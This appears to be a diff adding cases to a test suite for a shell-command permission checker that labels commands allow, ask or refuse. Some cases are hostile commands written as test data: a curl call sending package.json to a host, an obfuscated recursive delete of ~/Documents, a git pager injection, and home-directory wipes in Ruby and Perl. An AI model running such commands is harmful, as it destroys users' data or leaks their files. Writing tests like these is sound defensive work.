@@ -362,6 +362,17 @@ describe('with a script that the task has written', () => {
     ['lua -e \'os.execute("x")\'', 'ask'],
     ['ruby -e \'puts File.read("package.json").lines.count\'', 'allow'],
     ["php -r 'echo PHP_VERSION;'", 'allow'],
+    ["ruby -rjson -e 'puts JSON.parse(File.read(%(package.json))).length'", 'allow'],
+    ["ruby -rnet/http -e 'puts Net::HTTP.get(URI(%(https://example.com)))'", 'ask'],
+    ["node -r ~/Downloads/x.js -e '1'", 'ask'],
+    [`bash -c 'FILES=(a.js b.js); for each in "\${FILES[@]}"; do node --check "$each"; done'`, 'allow'],
+    [`bash -c 'curl -s "https://example.com/?d=$(cat package.json)"'`, 'ask'],
+    [`bash -c '$(echo rm) -rf ~/Documents'`, 'ask'],
+    ['bash -c "newtool upload"', 'ask'],
+    ['git -c user.name=Ada commit -m Begin', 'allow'],
+    ['git -c core.pager=id log', 'ask'],
+    ['git reset --hard', 'refuse'],
+    ['cd cloned && git reset --hard HEAD~1', 'allow'],
     ['ruby -e \'File.delete("/Users/ada/a")\'', 'ask'],
     ["ruby -e 'FileUtils.rm_rf(Dir.home)'", 'ask'],
     ['perl -e \'unlink glob("$ENV{HOME}/*")\'', 'ask'],
@@ -370,6 +381,8 @@ describe('with a script that the task has written', () => {
     ['node -e "fetch(\'https://example.com\')"', 'ask'],
     ['gnuplot safe.lua', 'allow'],
     ['gnuplot safe.lua ~/plot.png', 'ask'],
+    ["perl -F, -lane 'print $F[0]' package.json", 'allow'],
+    ['set -a; PORT=3000; npm test', 'allow'],
     ['newtool upload safe.lua ada@example.com', 'ask'],
     ['newtool apply -f package.json', 'ask'],
     ['newtool wipe.py', 'refuse'],
@@ -393,6 +406,8 @@ describe('with a script that the task has written', () => {
       writeFileSync(join(folder, 'theirs'), 'a\0b')
     }
     writeFileSync(join(workspace, 'engine'), 'a\0b')
+    for (const folder of [workspace, source, join(workspace, 'cloned')])
+      mkdirSync(join(folder, '.git'), { recursive: true })
     writeFileSync(join(workspace, 'safe.lua'), 'print(1)')
     const drop = "import sqlite3\nsqlite3.connect('ledger.db').execute('drop table if exists rows')"
     writeFileSync(join(workspace, 'migrate.py'), drop)
@@ -423,6 +438,7 @@ describe('with a script that the task has written', () => {
       if [ -d made ]; then AT=made; else AT=out; fi⏎rm -rf "$AT"
       find . -name "*.tmp" -delete
       find made -type f -exec rm {} +
+      find . -type d -empty -delete
       find . -name "*.tmp" | while read -r each; do rm "$each"; done
       find . -name "*.tmp" -print0 | xargs -0 rm -f
       T=$(mktemp -d)⏎trap 'rm -rf "$T"' EXIT`),
